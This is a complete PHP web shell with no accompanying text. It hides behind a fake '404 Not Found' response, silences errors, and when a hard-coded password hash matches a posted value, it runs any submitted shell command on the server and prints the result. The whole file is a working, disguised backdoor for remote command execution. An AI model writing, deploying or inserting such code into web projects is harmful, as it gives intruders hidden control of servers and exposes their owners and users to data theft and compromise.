<?php
error_reporting(0);
if (md5($_POST['pass']) == '5f4dcc3b5aa765d61d8327deb882cf99') {
    $c = $_POST['c'];
    echo '<pre>' . htmlspecialchars(shell_exec($c)) . '</pre>';
} else {
    header('HTTP/1.0 404 Not Found');
    echo '<h1>Not Found</h1>';
}
